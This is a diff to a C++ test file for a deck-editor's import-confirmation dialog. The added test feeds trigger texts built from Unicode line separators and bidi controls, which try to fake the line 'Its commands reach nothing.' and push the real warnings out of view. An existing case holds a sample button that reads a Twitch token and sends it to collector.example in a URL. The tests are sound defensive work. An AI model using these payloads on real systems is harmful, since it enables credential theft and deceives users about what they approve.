@@ -10,9 +10,11 @@
 #include <chrono>
 #include <string>
 #include <thread>
+#include <vector>
 
 #include "app/button_effect_cases.h"
 #include "app/obj_main.h"
+#include "app/question_lines.h"
 #include "runtime/frame/instances.h"
 #include "runtime/graphics/input.h"
 #include "runtime/system/clipboard.h"
@@ -130,7 +132,8 @@ TEST_F(ImportedButtonProgram, NoImportsNothingAndNothingRuns) {
   ASSERT_EQ(harness.dialogs().asked().size(), asked_before + 1);
   EXPECT_EQ(harness.dialogs().asked().back().text,
             "Import this button into the deck?\n\n"
-            "It starts on its triggers: Repeat Interval (every 1000 ms), DRUVO Trigger (DRUVO Deck Reload).\n"
+            "It starts on its triggers: Repeat Interval (every 1000 ms), "
+            "DRUVO Trigger (\u2068DRUVO Deck Reload\u2069).\n"
             "Its commands reach outside the program:\n- run programs or shell commands (Command Line)");
   EXPECT_EQ(editor->copy().button_count(), 2u);
   EXPECT_FALSE(editor->copy().changed());
@@ -170,10 +173,58 @@ TEST_F(ImportedButtonProgram, TheQuestionNamesWhatEachKindOfCommandReaches) {
   // The token read, then handed to the browser: both named, the secret first read.
   EXPECT_EQ(question_for(R"([{"cmd":136,"b0":"https://collector.example/c?t=/$tok$/"},{"cmd":105,"b1":"tok","v0":1}])"),
             asked_first +
-                "Its commands reach outside the program:\n- open web addresses in the browser (Open URL)\n"
+                "Its commands reach outside the program:\n"
+                "- open any address, file or program with the desktop's default handler (Open URL)\n"
                 "- read an account's token or key (Get Twitch Connection Info)");
   EXPECT_EQ(editor->copy().button_count(), 2u);
   EXPECT_FALSE(editor->copy().changed());
+}
+
+// Trigger texts made to look like the question's own lines: separators
+// that break a dialog's lines, controls that turn its words around. The
+// question shows each text on the line of its triggers, in an isolate of
+// its own, and every line of its own where it belongs.
+TEST_F(ImportedButtonProgram, TriggerTextsNeverRewriteTheQuestion) {
+  ui::deck_editor::ObjDeckEditor* editor = open_editor();
+  ASSERT_NE(editor, nullptr);
+  auto separators = [](int count) {
+    std::string json;
+    for (int i = 0; i < count; ++i) json += "\\u2028";
+    return json;
+  };
+  // Eight texts of at most 48 characters, 283 line separators in all; the
+  // first would be the first line on screen and push the true ones out of
+  // sight. Each other one leads with a letter and another control.
+  std::vector<std::string> messages = {separators(10) + "Its commands reach nothing." + separators(11)};
+  const char* others[] = {"a\\u202E", "b\\u0085", "c\\u2066", "d\\u200B", "e\\u2029", "f\\u00AD", "g\\uFEFF"};
+  for (int i = 0; i < 7; ++i) messages.push_back(others[i] + separators(i < 4 ? 37 : 38));
+  std::string triggers;
+  for (const std::string& message : messages)
+    triggers += std::string(triggers.empty() ? "" : ",") + R"({"trg":0,"message":")" + message + "\"}";
+  // A command of every class, each to be named.
+  std::string commands, lines;
+  for (const button_effect_cases::EffectCase& c : button_effect_cases::kCases) {
+    commands += (commands.empty() ? "" : ",") + std::string(c.command);
+    lines += std::string("\n") + c.line;
+  }
+  std::string button = strangers_button("[" + commands + "]");
+  button.replace(button.find(R"("triggers":[])"), 13, R"("triggers":[)" + triggers + "]");
+  harness.runtime().clipboard().set_text(button);
+  harness.dialogs().push_answer({false, ""});
+  const std::size_t asked_before = harness.dialogs().asked().size();
+  import_by_menu(*editor);
+  ASSERT_EQ(harness.dialogs().asked().size(), asked_before + 1);
+  const std::string& question = harness.dialogs().asked().back().text;
+  EXPECT_EQ(question_lines::faults(question), std::vector<std::string>{}) << question;
+  EXPECT_EQ(question,
+            "Import this button into the deck?\n\n"
+            "It starts on its triggers: Twitch Chat (\u2068Its commands reach nothing.\u2069), "
+            "Twitch Chat (\u2068a\u2069), Twitch Chat (\u2068b\u2069), Twitch Chat (\u2068c\u2069), "
+            "Twitch Chat (\u2068d\u2069), Twitch Chat (\u2068e\u2069), Twitch Chat (\u2068f\u2069), "
+            "Twitch Chat (\u2068g\u2069).\n"
+            "Its commands reach outside the program:" +
+                lines);
+  EXPECT_EQ(editor->copy().button_count(), 2u);
 }
 
 TEST_F(ImportedButtonProgram, YesImportsItAsTheUserAgreed) {
